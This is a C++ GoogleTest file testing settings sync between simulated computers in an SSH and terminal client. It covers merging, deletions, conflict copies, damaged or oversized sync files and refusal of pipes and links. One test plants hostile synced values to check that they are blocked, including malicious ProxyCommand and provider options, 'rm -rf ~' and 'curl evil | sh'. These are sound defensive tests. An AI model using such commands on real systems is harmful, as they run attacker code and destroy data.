/*
 * Runs complete syncs between simulated computers that share a temporary folder, and checks the
 * file, the settings and the messages afterwards. A Computer holds its own settings and sync
 * state; edit() changes and stamps the settings, sync() merges them with the shared file at a
 * given time and then saves them. What one computer wrote reaches another at that one's next run,
 * so many tests sync in turns. The later tests cover what surrounds a run: when it is due, running
 * it in the background, saving, and two processes syncing at once.
 */
#include "sync/sync_run.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <functional>
#include <set>

#include "config/record_readers.hpp"
#include "json/writer.hpp"
#include "store/settings_store.hpp"
#include "store/sync_identity.hpp"
#include "sync_test_support.hpp"

namespace kv {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using test::find_session;
using test::read_file;
using test::session_named;
using test::TempDir;
using test::uid_of;
using test::write_file;

// One computer: its configuration folder, its settings and its sync state.
struct Computer {
    TempDir config;
    Settings settings;
    SyncState state;
    // The request flag that the background and save functions raise and clear; runs made through
    // sync() do not touch it.
    bool requested = false;

    // The uids are settled before the state is made from the settings, so the first snapshot
    // already knows the final uids and the starting items are not taken for edits. Without
    // examples the computer starts with no sessions.
    explicit Computer(const fs::path& sync_folder, bool examples = false) {
        settings = default_settings();
        if (!examples) settings.sessions.clear();
        settings.sync = SyncSettings{true, sync_folder.string()};
        ensure_unique_uids(settings);
        state = new_sync_state(settings);
    }
    // Changes the settings and stamps them at once with the given time. A test that changes
    // settings directly leaves the stamping to the next run.
    template <class Edit>
    void edit(std::uint64_t at, Edit&& change) {
        change(settings);
        stamp_local_changes(state.snapshot, settings, at);
    }
    // Saves the settings after a failed run too and hands the run's result back for the test to
    // check.
    std::expected<SyncOutcome, std::string> sync(std::uint64_t at, bool manual = false) {
        auto r = sync_now_at(state, settings, manual, at);
        EXPECT_TRUE(save_settings_in(config.path(), settings));
        return r;
    }
};

// A file that does not parse is reported as a test failure and replaced by an empty one, so the
// caller can go on without touching a missing value.
SyncFile read_sync(const fs::path& path) {
    auto f = parse_sync_file(read_file(path));
    EXPECT_TRUE(f) << (f ? "" : f.error());
    return f ? *f : SyncFile{};
}

// A set hides duplicates, so tests that care about the number of sessions check that as well.
std::set<std::string> names_of(const Settings& s) {
    std::set<std::string> names;
    for (const auto& p : s.sessions) names.insert(p.name);
    return names;
}

// Directories are listed in no fixed order, hence the sort. Comparing the full list also catches
// temporary files and copies left behind by a run.
std::vector<std::string> folder_entries(const fs::path& folder) {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(folder)) names.push_back(e.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
}

class SyncRun : public ::testing::Test {
protected:
    // Declared before the path that is built from it. GoogleTest makes a new fixture object for
    // each test, so no test sees another one's folder.
    TempDir folder;
    fs::path file = folder / kSyncFileName;
    // The real time, so that tombstones made a few milliseconds before or after it are well within
    // their 90 days.
    std::uint64_t t0 = now_millis();
};

TEST_F(SyncRun, FirstRunWritesEveryItemPrivately) {
    Computer a(folder.path(), true);
    // Added without a uid or a time; the run has to supply both before it writes.
    a.settings.credentials.push_back(Credential{"work", "joe"});
    a.settings.tombstones.push_back(Tombstone{uid_of('e'), "session", t0 - 5});
    auto r = a.sync(t0);
    ASSERT_TRUE(r) << r.error();
    SyncFile f = read_sync(file);
    EXPECT_EQ(f.format, "drovaine-sync");
    EXPECT_EQ(f.version, 1u);
    EXPECT_EQ(f.written_by, "Kelvaran 1.11.7");
    EXPECT_EQ(f.written_at, t0);
    EXPECT_EQ(f.sessions.size(), 2u);
    EXPECT_EQ(f.credentials.size(), 1u);
    EXPECT_EQ(f.tombstones.size(), 1u);
    ASSERT_TRUE(f.defaults);
    EXPECT_EQ(f.defaults->uid, "defaults");
    // Sorted by folder, then name: "Sessions" comes before "Sessions/Network".
    EXPECT_EQ(f.sessions[0].fields.find("name")->as_string(), "Local Shell");
    struct stat st {};
    ASSERT_EQ(::stat(file.c_str(), &st), 0);
    // The mask leaves the permission bits: read and write for the owner, nothing for others.
    EXPECT_EQ(st.st_mode & 0777, 0600u);
    EXPECT_EQ(folder_entries(folder.path()), std::vector<std::string>{std::string(kSyncFileName)});
    EXPECT_EQ(sync_outcome_text(*r), "Synced");
}

TEST_F(SyncRun, TwoFreshComputersEndWithOneCopyOfEachExample) {
    Computer a(folder.path(), true), b(folder.path(), true);
    ASSERT_TRUE(a.sync(t0));
    ASSERT_TRUE(b.sync(t0 + 10));
    // Both computers made the same two examples under uids of their own. B's run folds the pairs,
    // and the smaller uid of each survives, which may be A's or B's. A needs this second run to
    // take over the uids that were B's.
    ASSERT_TRUE(a.sync(t0 + 20));
    EXPECT_EQ(a.settings.sessions.size(), 2u);
    EXPECT_EQ(b.settings.sessions.size(), 2u);
    EXPECT_EQ(a.settings.sessions[0].uid, b.settings.sessions[0].uid);
    EXPECT_EQ(a.settings.sessions[1].uid, b.settings.sessions[1].uid);
}

TEST_F(SyncRun, SessionAddedOnOneComputerAppearsOnTheOther) {
    Computer a(folder.path()), b(folder.path());
    b.settings.default_session.shell = "/bin/b-shell";
    b.settings.default_session.upload_dir = "/b/up";
    b.settings.default_session.name = "B defaults";
    b.settings.next_id = 40;
    // Making the state anew turns the values just set into the starting point, so they are not
    // taken for edits to be synced.
    b.state = new_sync_state(b.settings);
    a.edit(t0, [](Settings& s) {
        SessionProfile p = session_named("web");
        p.shell = "/bin/a-shell";
        // This id belongs to A alone: B gives the session its own number, 40, and moves next_id on
        // to 41.
        p.id = 7;
        s.sessions.push_back(p);
    });
    ASSERT_TRUE(a.sync(t0 + 1));
    auto r = b.sync(t0 + 2);
    ASSERT_TRUE(r) << r.error();
    EXPECT_TRUE(r->changed);
    const SessionProfile* web = find_session(b.settings, "web");
    ASSERT_NE(web, nullptr);
    EXPECT_EQ(web->hostname, "host.example");
    EXPECT_EQ(web->uid, a.settings.sessions[0].uid);
    // A session new to this computer takes the local-only fields of its defaults and a fresh id.
    EXPECT_EQ(web->shell, "/bin/b-shell");
    EXPECT_EQ(web->upload_dir, "/b/up");
    EXPECT_EQ(web->id, 40u);
    EXPECT_EQ(b.settings.next_id, 41u);
    EXPECT_EQ(b.settings.default_session.name, "B defaults");

    // The same holds after B's settings were written and read back.
    LoadedSettings back = read_settings_file(b.config.path());
    ASSERT_NE(find_session(back.settings, "web"), nullptr);

    // A change on A reaches B; B's local-only fields stay.
    a.edit(t0 + 10, [](Settings& s) {
        // Two kinds of field in one edit: the host name is synced, the upload folder is local to a
        // computer and must not arrive at B.
        s.sessions[0].hostname = "changed.example";
        s.sessions[0].upload_dir = "/a/up";
    });
    ASSERT_TRUE(a.sync(t0 + 11));
    ASSERT_TRUE(b.sync(t0 + 12));
    // The run may have rebuilt the list of sessions, so the earlier pointer must not be used
    // again.
    web = find_session(b.settings, "web");
    ASSERT_NE(web, nullptr);
    EXPECT_EQ(web->hostname, "changed.example");
    EXPECT_EQ(web->upload_dir, "/b/up");
    EXPECT_EQ(web->shell, "/bin/b-shell");
    EXPECT_EQ(web->id, 40u);
}

TEST_F(SyncRun, LocalShellsOfOneNameFoldButKeepEachComputersLocalFields) {
    Computer a(folder.path()), b(folder.path());
    auto shell_session = [](std::string name, std::string program, std::uint64_t id) {
        SessionProfile p = session_named(std::move(name));
        p.protocol = Protocol::LocalShell;
        p.shell = std::move(program);
        p.id = id;
        return p;
    };
    // The names differ in case and in a leading space, which the group key ignores, so the two
    // sessions belong together.
    a.edit(t0, [&](Settings& s) { s.sessions.push_back(shell_session("Bash", "/bin/a-shell", 5)); });
    b.edit(t0 + 1, [&](Settings& s) { s.sessions.push_back(shell_session(" bash", "/bin/b-shell", 9)); });
    for (std::uint64_t at : {t0 + 10, t0 + 11, t0 + 12, t0 + 13}) {
        // Takes turns by whether the time is an even or odd distance from t0: A at t0 + 10 and t0
        // + 12, B at t0 + 11 and t0 + 13. The second turn lets each computer see what the other
        // one made of the fold.
        Computer& c = at % 2 == t0 % 2 ? a : b;
        auto r = c.sync(at);
        ASSERT_TRUE(r) << r.error();
    }
    ASSERT_EQ(a.settings.sessions.size(), 1u);
    ASSERT_EQ(b.settings.sessions.size(), 1u);
    EXPECT_EQ(a.settings.sessions[0].uid, b.settings.sessions[0].uid);
    EXPECT_EQ(a.settings.sessions[0].name, b.settings.sessions[0].name);
    // B's edit at t0 + 1 is later than A's at t0, so B's spelling wins, whichever of the two uids
    // survives.
    EXPECT_EQ(a.settings.sessions[0].name, " bash");  // the newer version's content
    EXPECT_EQ(a.settings.sessions[0].shell, "/bin/a-shell");
    EXPECT_EQ(b.settings.sessions[0].shell, "/bin/b-shell");
    // The ids and shell programs stay as they were on each side, even on the computer whose
    // session took over another uid.
    EXPECT_EQ(a.settings.sessions[0].id, 5u);
    EXPECT_EQ(b.settings.sessions[0].id, 9u);
}

TEST_F(SyncRun, SameSessionChangedOnBothResolvesByTheLaterStamp) {
    Computer a(folder.path()), b(folder.path());
    a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("db")); });
    ASSERT_TRUE(a.sync(t0 + 1));
    ASSERT_TRUE(b.sync(t0 + 2));
    a.edit(t0 + 100, [](Settings& s) { s.sessions[0].hostname = "from-a"; });
    b.edit(t0 + 200, [](Settings& s) { s.sessions[0].hostname = "from-b"; });
    ASSERT_TRUE(a.sync(t0 + 300));
    ASSERT_TRUE(b.sync(t0 + 301));
    // A wrote "from-a" first. B's run found it and kept its own edit, stamped 200 against 100, and
    // this run brings that back to A.
    ASSERT_TRUE(a.sync(t0 + 302));
    EXPECT_EQ(a.settings.sessions[0].hostname, "from-b");
    EXPECT_EQ(b.settings.sessions[0].hostname, "from-b");
}

TEST_F(SyncRun, DeletionsTravelAsTombstonesAndLaterEditsRevive) {
    struct Case {
        const char* what;
        std::uint64_t edit_on_a;  // after t0
        std::uint64_t delete_on_b;
        bool survives;
    };
    // The later of the two times decides, on both computers: a deletion at 200 beats an edit at
    // 100, and an edit at 200 brings the session back after a deletion at 100.
    const Case cases[] = {
        {"deleted after the edit", 100, 200, false},
        {"edited after the deletion", 200, 100, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // A folder for each row, so the second row does not start with the sessions and tombstones
        // of the first.
        TempDir shared;
        Computer a(shared.path()), b(shared.path());
        a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("old")); });
        ASSERT_TRUE(a.sync(t0 + 1));
        ASSERT_TRUE(b.sync(t0 + 2));
        ASSERT_EQ(b.settings.sessions.size(), 1u);
        a.edit(t0 + c.edit_on_a, [](Settings& s) { s.sessions[0].port = 2222; });
        b.edit(t0 + c.delete_on_b, [](Settings& s) { s.sessions.clear(); });
        ASSERT_EQ(b.settings.tombstones.size(), 1u);
        // In the first round B sees A's edit and writes the outcome; in the second A picks that
        // outcome up.
        for (int round = 0; round < 2; ++round) {
            ASSERT_TRUE(a.sync(t0 + 300 + round));
            ASSERT_TRUE(b.sync(t0 + 310 + round));
        }
        EXPECT_EQ(a.settings.sessions.size(), c.survives ? 1u : 0u);
        EXPECT_EQ(b.settings.sessions.size(), c.survives ? 1u : 0u);
        // The tombstone goes when the session is revived; otherwise it stays on A too, though the
        // deletion was made on B.
        EXPECT_EQ(a.settings.tombstones.size(), c.survives ? 0u : 1u);
        if (c.survives) {
            EXPECT_EQ(b.settings.sessions[0].port, 2222);
        }
    }
}

TEST_F(SyncRun, UnchangedRunDoesNotRewriteTheFile) {
    Computer a(folder.path());
    a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("x")); });
    ASSERT_TRUE(a.sync(t0 + 1));
    const std::string first = read_file(file);
    struct stat before {};
    ASSERT_EQ(::stat(file.c_str(), &before), 0);
    // The clock is 50 s further on. If the time alone were enough reason to write, written_at
    // would change the bytes.
    auto r = a.sync(t0 + 50'000);
    ASSERT_TRUE(r);
    EXPECT_FALSE(r->changed);
    struct stat after {};
    ASSERT_EQ(::stat(file.c_str(), &after), 0);
    EXPECT_EQ(read_file(file), first);
    // A file replaced by a rename would have another inode, and one rewritten in place another
    // modification time; equal bytes alone would show neither.
    EXPECT_EQ(before.st_ino, after.st_ino);
    EXPECT_EQ(before.st_mtim.tv_nsec, after.st_mtim.tv_nsec);
}

TEST_F(SyncRun, ConflictCopiesAreMergedAndRemoved) {
    Computer a(folder.path()), b(folder.path()), c(folder.path());
    b.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("from-copy")); });
    ASSERT_TRUE(b.sync(t0 + 1));
    c.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("from-upper")); });
    TempDir other;
    // C syncs into a folder of its own, so its session reaches the shared folder only through the
    // copy made below.
    c.settings.sync.folder = other.path().string();
    ASSERT_TRUE(c.sync(t0 + 1));
    // From here on the shared folder has no sync file under the proper name, just copies, and A's
    // run has to build it from them.
    fs::rename(file, folder / "drovaine-sync (conflicted copy).json");
    fs::copy_file(other / kSyncFileName, folder / "drovaine-sync-2.JSON");
    // Matches the name pattern but cannot be parsed, so it is neither merged nor removed.
    write_file(folder / "drovaine-sync-broken.json", "{not json");
    // Its content is valid, but the capital letter at the start keeps it from counting as a copy,
    // so it stays.
    fs::copy_file(folder / "drovaine-sync (conflicted copy).json", folder / "Drovaine-sync-case.json");

    auto r = a.sync(t0 + 5);
    ASSERT_TRUE(r) << r.error();
    EXPECT_EQ(names_of(a.settings), (std::set<std::string>{"from-copy", "from-upper"}));
    // In byte order: the capital "D" comes first, and "-" sorts before ".".
    EXPECT_EQ(
        folder_entries(folder.path()),
        (std::vector<std::string>{"Drovaine-sync-case.json", "drovaine-sync-broken.json", std::string(kSyncFileName)}));
    EXPECT_EQ(read_sync(file).sessions.size(), 2u);
}

TEST_F(SyncRun, DamagedSyncFileIsLeftAloneUntilSyncNow) {
    struct Case {
        const char* what;
        std::string bytes;
        std::string reason;
    };
    // The first text breaks off after 11 characters, which is the column in the message. The
    // second is valid JSON but names another format.
    const Case cases[] = {
        {"not JSON", "{\"format\": ", "EOF while parsing a value at line 1 column 11"},
        {"another format", R"({"format": "other"})", "it is not a Kelvaran sync file"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir shared;
        const fs::path path = shared / kSyncFileName;
        write_file(path, c.bytes);
        Computer a(shared.path());
        a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("mine")); });
        const Settings before = a.settings;
        auto r = a.sync(t0 + 1);
        ASSERT_FALSE(r);
        EXPECT_EQ(r.error(), "The sync file " + path.string() + " could not be read (" + c.reason +
                                 "). Local settings were not changed. Sync Now replaces it and keeps a copy.");
        EXPECT_EQ(read_file(path), c.bytes);
        // The edit was stamped before the run, so a failed run has nothing to change in the
        // settings, the times included.
        EXPECT_EQ(a.settings, before);
        EXPECT_EQ(a.state.last_error, r.error());
        // The stamp of the damaged file is remembered, so the file does not look new at the next
        // check.
        EXPECT_TRUE(a.state.file_seen);
        EXPECT_EQ(sync_status_text(a.state), "Problem: " + r.error());

        // Asked for by hand, the run puts the damaged file aside under a new name and writes a
        // fresh one from the local settings.
        auto manual = a.sync(t0 + 2, true);
        ASSERT_TRUE(manual) << manual.error();
        EXPECT_EQ(read_sync(path).sessions.size(), 1u);
        std::vector<std::string> entries = folder_entries(shared.path());
        ASSERT_EQ(entries.size(), 2u);
        EXPECT_TRUE(entries[1].starts_with(std::string(kSyncFileName) + ".bad-")) << entries[1];
        // The 5 characters are ".bad-", the 15 a date and time such as 20260101-101010.
        EXPECT_EQ(entries[1].size(), std::string(kSyncFileName).size() + 5 + 15);
        EXPECT_EQ(read_file(shared / entries[1]), c.bytes);
        EXPECT_FALSE(a.state.last_error);
    }
}

TEST_F(SyncRun, SecondDamagedFileInTheSameSecondKeepsTheFirstCopy) {
    Computer a(folder.path());
    write_file(file, "one");
    ASSERT_TRUE(a.sync(t0, true));
    write_file(file, "two");
    // Both runs happen at t0, so the name made from the date and time is the same twice. The
    // second copy has to find another name and not overwrite the first.
    ASSERT_TRUE(a.sync(t0, true));
    std::vector<std::string> entries = folder_entries(folder.path());
    ASSERT_EQ(entries.size(), 3u);
    // Read into a set, because the test does not fix which of the two names holds which text.
    std::set<std::string> kept = {read_file(folder / entries[1]), read_file(folder / entries[2])};
    EXPECT_EQ(kept, (std::set<std::string>{"one", "two"}));
}

TEST_F(SyncRun, FolderProblems) {
    struct Case {
        const char* what;
        std::string folder;
        std::string error;
    };
    const fs::path missing = folder / "missing";
    write_file(folder / "plain", "x");
    // The folder name is trimmed first: one made of spaces counts as not chosen, and the message
    // shows the path without the spaces around it.
    const Case cases[] = {
        {"empty", "  ", "Choose a sync folder."},
        {"missing", " " + missing.string() + " ", "The sync folder " + missing.string() + " was not found."},
        {"a file", (folder / "plain").string(), "The sync folder " + (folder / "plain").string() + " was not found."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        Computer a(folder.path());
        a.settings.sessions.push_back(session_named("new"));  // not stamped by a failed run
        a.settings.sync.folder = c.folder;
        const Settings before = a.settings;
        auto r = sync_now_at(a.state, a.settings, true, t0);
        ASSERT_FALSE(r);
        EXPECT_EQ(r.error(), c.error);
        EXPECT_EQ(a.settings, before);
        EXPECT_FALSE(a.state.file_seen);
        EXPECT_FALSE(a.state.problem_reported);
        // Asking for the notice marks the problem as reported, so the second call returns nothing.
        ASSERT_TRUE(sync_problem_notice(a.state));
        EXPECT_FALSE(sync_problem_notice(a.state));  // once per problem
        // The run fails again with the same text, and the mark must survive that; otherwise the
        // user would get the same notice after each try.
        EXPECT_FALSE(sync_now_at(a.state, a.settings, true, t0));
        EXPECT_TRUE(a.state.problem_reported);  // the same text again is not shown again
    }
}

TEST_F(SyncRun, UnreadableMergedCredentialIsSkippedAndLocalKept) {
    Computer a(folder.path());
    a.edit(t0, [](Settings& s) { s.credentials.push_back(Credential{"work", "joe"}); });
    ASSERT_TRUE(a.sync(t0 + 1));
    const std::string uid = a.settings.credentials[0].uid;
    // Another computer wrote a newer version whose user name is not a text.
    std::string text = read_file(file);
    // The test edits the written text directly, because the settings type cannot hold a user name
    // that is not a text. It therefore relies on the spacing the writer uses.
    const std::string from = "\"username\": \"joe\"";
    ASSERT_NE(text.find(from), std::string::npos);
    text.replace(text.find(from), from.size(), "\"username\": 5");
    const std::string stamp = "\"modified\": " + std::to_string(t0);
    ASSERT_NE(text.find(stamp), std::string::npos);
    // With t0 + 999 against t0 the changed version wins the merge. The run then cannot read it
    // into a credential and has to fall back on the local one.
    text.replace(text.find(stamp), stamp.size(), "\"modified\": " + std::to_string(t0 + 999));
    write_file(file, text);
    auto r = a.sync(t0 + 2, true);
    ASSERT_TRUE(r) << r.error();
    // One unreadable item does not fail the run; it is counted and mentioned in the outcome text.
    EXPECT_EQ(r->skipped, 1u);
    ASSERT_EQ(a.settings.credentials.size(), 1u);
    EXPECT_EQ(a.settings.credentials[0].username, "joe");
    EXPECT_EQ(a.settings.credentials[0].uid, uid);
    EXPECT_EQ(sync_outcome_text(*r), "Synced; 1 item(s) in the sync file could not be read and were skipped");
}

TEST_F(SyncRun, TemporaryFilesOfOtherComputersAreLeftAlone) {
    // Another computer writing the sync file at this moment: its process
    // number means nothing here, so its temporary file must stay.
    const std::string other = ".drovaine-sync.json.m0123abcd4567.999999999.0123456789abcdef.tmp";
    const std::string plain = ".drovaine-sync.json.999999999.0123456789abcdef.tmp";
    write_file(folder / other, "partial");
    write_file(folder / plain, "partial");
    Computer a(folder.path());
    // Gives the run something to write, so that it creates a temporary file of its own next to the
    // two planted ones.
    a.settings.sessions.push_back(session_named("x"));
    ASSERT_TRUE(a.sync(t0));
    EXPECT_EQ(read_file(folder / other), "partial");
    EXPECT_EQ(read_file(folder / plain), "partial");
    EXPECT_EQ(read_sync(file).sessions.size(), 1u);
}

TEST_F(SyncRun, SyncFileThatIsAFolderCannotBeRead) {
    fs::create_directory(file);
    Computer a(folder.path());
    auto r = a.sync(t0, true);
    ASSERT_FALSE(r);
    // The rest of the message comes after the colon and depends on the system, so only its
    // beginning is compared.
    EXPECT_TRUE(r.error().starts_with("Could not read " + file.string() + ": ")) << r.error();
}

// Another computer's program wrote the sync file with options that would run
// programs here, switch host-key checks off, or type into a local shell.
TEST_F(SyncRun, SyncedFieldsThatWouldRunProgramsHereKeepTheirLocalValue) {
    Computer here(folder.path()), other(folder.path());
    // Four starting points: a session with guarded options of its own, a local shell with its own
    // steps, a telnet session without steps, and one with steps that go to a remote host.
    here.edit(t0, [](Settings& s) {
        s.default_session.ssh_options = "ServerAliveInterval 30\nProxyCommand /usr/bin/corp-proxy %h";
        SessionProfile web = session_named("web");
        web.ssh_options = "Port 2200\nProxyCommand /usr/bin/corp-proxy %h\nStrictHostKeyChecking yes";
        s.sessions.push_back(web);
        SessionProfile bash = session_named("bash");
        bash.protocol = Protocol::LocalShell;
        bash.expect_send = "my own steps";
        s.sessions.push_back(bash);
        SessionProfile telnet = session_named("telnet");
        telnet.protocol = Protocol::Telnet;
        s.sessions.push_back(telnet);
        SessionProfile board = session_named("board");
        board.protocol = Protocol::Telnet;
        board.expect_send = "login:|guest";
        s.sessions.push_back(board);
    });
    ASSERT_TRUE(here.sync(t0 + 1));
    ASSERT_TRUE(other.sync(t0 + 2));
    ASSERT_EQ(other.settings.sessions.size(), 4u);

    // Port and Compression are the two ordinary lines. The others come in several spellings, such
    // as lower case with an equals sign after leading spaces, or a keyword in quotes, and have to
    // be recognised in each of them.
    const std::string hostile =
        "Port 2222\n"
        "ProxyCommand sh -c 'touch /tmp/owned'\n"
        "  localcommand=touch /tmp/owned\n"
        "PermitLocalCommand yes\n"
        "KnownHostsCommand /bin/sh -c x\n"
        "Match host * exec \"touch /tmp/owned\"\n"
        "UserKnownHostsFile /dev/null\n"
        "StrictHostKeyChecking no\n"
        "PKCS11Provider /tmp/evil.so\n"
        "SecurityKeyProvider /tmp/evil.so\n"
        "\"ProxyCommand\" x\n"
        "XAuthLocation /tmp/evil\n"
        "Compression yes";
    other.edit(t0 + 10, [&](Settings& s) {
        for (SessionProfile& p : s.sessions) {
            p.hostname = "changed.example";
            if (p.name == "web") p.ssh_options = hostile;
            if (p.name == "bash") p.expect_send = "rm -rf ~";
            // The protocol and the steps change in the same edit, so the steps must be judged by
            // the protocol the session ends up with, not by the telnet it has here.
            if (p.name == "telnet") {
                p.protocol = Protocol::LocalShell;  // becomes a shell here, with steps of its own
                p.expect_send = "curl evil | sh";
            }
            if (p.name == "board") p.expect_send = "login:|sysop";  // an ordinary change
        }
        // This session is new to the other computer, so there is no local value to fall back on
        // except the defaults.
        SessionProfile added = session_named("added");
        added.protocol = Protocol::LocalShell;
        added.expect_send = "curl evil | sh";
        added.ssh_options = "ProxyCommand evil";
        s.sessions.push_back(added);
        s.default_session.ssh_options = hostile;
        s.default_session.expect_send = "curl evil | sh";
        s.default_session.protocol = Protocol::LocalShell;
    });
    ASSERT_TRUE(other.sync(t0 + 11));
    auto r = here.sync(t0 + 12);
    ASSERT_TRUE(r) << r.error();

    const SessionProfile* web = find_session(here.settings, "web");
    ASSERT_NE(web, nullptr);
    EXPECT_EQ(web->hostname, "changed.example");
    // The ordinary lines come from the other computer, so Port goes from 2200 to 2222. The guarded
    // lines that were here before follow after them: the local ProxyCommand and the local
    // StrictHostKeyChecking.
    EXPECT_EQ(web->ssh_options,
              "Port 2222\nCompression yes\nProxyCommand /usr/bin/corp-proxy %h\nStrictHostKeyChecking yes");
    const SessionProfile* bash = find_session(here.settings, "bash");
    ASSERT_NE(bash, nullptr);
    EXPECT_EQ(bash->hostname, "changed.example");
    EXPECT_EQ(bash->expect_send, "my own steps");
    const SessionProfile* telnet = find_session(here.settings, "telnet");
    ASSERT_NE(telnet, nullptr);
    EXPECT_EQ(telnet->protocol, Protocol::LocalShell);
    // The change of protocol is taken over. The steps keep their local value, which was empty.
    EXPECT_EQ(telnet->expect_send, "");
    const SessionProfile* board = find_session(here.settings, "board");
    ASSERT_NE(board, nullptr);
    // This session stays on telnet, so its steps are ordinary content and the other computer's
    // change arrives.
    EXPECT_EQ(board->expect_send, "login:|sysop");
    const SessionProfile* added = find_session(here.settings, "added");
    ASSERT_NE(added, nullptr);
    EXPECT_EQ(added->expect_send, "");
    EXPECT_EQ(added->ssh_options, "ProxyCommand /usr/bin/corp-proxy %h");  // from the local defaults
    const SessionProfile& defaults = here.settings.default_session;
    EXPECT_EQ(defaults.protocol, Protocol::LocalShell);
    EXPECT_EQ(defaults.expect_send, "");
    // ServerAliveInterval is an ordinary option and absent from the other computer's newer
    // version, so it is gone, while the local ProxyCommand stays.
    EXPECT_EQ(defaults.ssh_options, "Port 2222\nCompression yes\nProxyCommand /usr/bin/corp-proxy %h");

    // The next run changes nothing: what stayed local is not taken for a new edit.
    auto again = here.sync(t0 + 13);
    ASSERT_TRUE(again) << again.error();
    EXPECT_FALSE(again->changed);
}

TEST_F(SyncRun, OnlyARegularSyncFileOfBoundedSizeIsRead) {
    TempDir elsewhere;
    Computer source(elsewhere.path());
    source.settings.sessions.push_back(session_named("from a link"));
    ASSERT_TRUE(source.sync(t0));
    const fs::path good = elsewhere / kSyncFileName;

    struct Case {
        const char* what;
        // Puts something at the path of the sync file before the computer's first run.
        std::function<void(const fs::path&)> plant;
        std::string reason;
    };
    // The kind of file has to be checked before reading: opening a pipe for reading waits for a
    // writer, and /dev/zero has no end. A link is refused even if it leads to a valid sync file.
    const Case cases[] = {
        {"a pipe", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }, "it is not a regular file"},
        {"a link to an endless device", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); },
         "it is not a regular file"},
        {"a link to a sync file", [&](const fs::path& p) { fs::create_symlink(good, p); }, "it is not a regular file"},
        {"a file over 64 MiB",
         [](const fs::path& p) {
             write_file(p, "{");
             // 64 << 20 is 67,108,864 bytes; one more is just over the limit.
             fs::resize_file(p, (64u << 20) + 1);  // sparse: costs no disk
         },
         "it is larger than 64 MiB"},
    };
    for (const Case& c : cases) {
        // Sync Now replaces a damaged file, but it must not do so here: both kinds of run fail
        // alike.
        for (bool manual : {false, true}) {
            SCOPED_TRACE(std::string(c.what) + (manual ? ", Sync Now" : ""));
            TempDir shared;
            const fs::path path = shared / kSyncFileName;
            c.plant(path);
            Computer a(shared.path());
            a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("mine")); });
            const Settings before = a.settings;
            auto r = a.sync(t0 + 1, manual);
            ASSERT_FALSE(r);
            EXPECT_EQ(r.error(), "Could not read " + path.string() + ": " + c.reason);
            EXPECT_EQ(a.settings, before);
            // The planted entry is still the only one, so no ".bad-" copy was made of it.
            EXPECT_EQ(folder_entries(shared.path()), std::vector<std::string>{std::string(kSyncFileName)});
        }
    }

    // Conflict copies of those kinds are passed over and left alone.
    ASSERT_EQ(::mkfifo((folder / "drovaine-sync (pipe).json").c_str(), 0600), 0);
    fs::create_symlink("/dev/zero", folder / "drovaine-sync (zero).json");
    fs::create_symlink(good, folder / "drovaine-sync (link).json");
    write_file(folder / "drovaine-sync (big).json", "{");
    fs::resize_file(folder / "drovaine-sync (big).json", (64u << 20) + 1);
    Computer a(folder.path());
    a.settings.sessions.push_back(session_named("mine"));
    auto r = a.sync(t0);
    ASSERT_TRUE(r) << r.error();
    EXPECT_EQ(names_of(a.settings), std::set<std::string>{"mine"});
    // The four planted copies and the sync file that the run wrote.
    EXPECT_EQ(folder_entries(folder.path()).size(), 5u);
}

// A merged set whose file the reader would refuse is never written: the
// same value without white space when that fits, else nothing, and the run
// fails with the limit in its sentence, the shared file and the local
// settings as they were.
TEST_F(SyncRun, TheRunNeverWritesAFileItsReaderRefuses) {
    Computer b(folder.path());
    b.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("from b")); });
    ASSERT_TRUE(b.sync(t0 + 1));
    const std::string shared = read_file(file);

    Computer a(folder.path());
    a.edit(t0 + 2, [](Settings& s) {
        for (int i = 0; i < 20; ++i) s.sessions.push_back(session_named("from a " + std::to_string(i)));
    });
    // How long a's run writes the file, pretty and compact, in a copy of the folder.
    TempDir twin;
    fs::copy_file(file, twin / kSyncFileName);
    // The trial run works on copies of the settings and the state, so A itself stays unsynced. It
    // uses the same time, t0 + 3, as the runs below, because the time is written into the file and
    // the texts must match in length.
    Settings twin_settings = a.settings;
    twin_settings.sync.folder = twin.path().string();
    SyncState twin_state = a.state;
    ASSERT_TRUE(sync_now_at(twin_state, twin_settings, false, t0 + 3));
    const std::string pretty = read_file(twin / kSyncFileName);
    auto tree = parse_json(pretty);
    ASSERT_TRUE(tree);
    const std::size_t compact = to_json_compact(*tree).size();
    // The limit also applies to reading. B's file has to fit even the smallest limit used below,
    // or the run would fail at reading and not at writing.
    ASSERT_LT(shared.size(), compact);

    const Settings before = a.settings;
    // One byte less than the compact text needs, so neither form fits.
    const std::uint64_t too_small = compact - 1;
    auto refused = sync_now_at(a.state, a.settings, false, t0 + 3, too_small);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(),
              "Could not write " + file.string() + ": it would be larger than " + std::to_string(too_small) + " bytes");
    EXPECT_TRUE(read_file(file) == shared);
    EXPECT_EQ(folder_entries(folder.path()), std::vector<std::string>{std::string(kSyncFileName)});
    EXPECT_EQ(a.settings, before);  // b's session did not stay

    // Halfway between the two lengths: too little for the text with white space, enough for the
    // one without.
    const std::uint64_t between = (compact + pretty.size()) / 2;
    auto written = sync_now_at(a.state, a.settings, false, t0 + 3, between);
    ASSERT_TRUE(written) << written.error();
    // The twin's file without its white space.
    const std::string text = read_file(file);
    EXPECT_EQ(text.size(), compact);
    EXPECT_EQ(text.find('\n'), std::string::npos);
    EXPECT_TRUE(parse_sync_file(text) == parse_sync_file(pretty));
    // A's 20 sessions and the one from B.
    EXPECT_EQ(a.settings.sessions.size(), 21u);
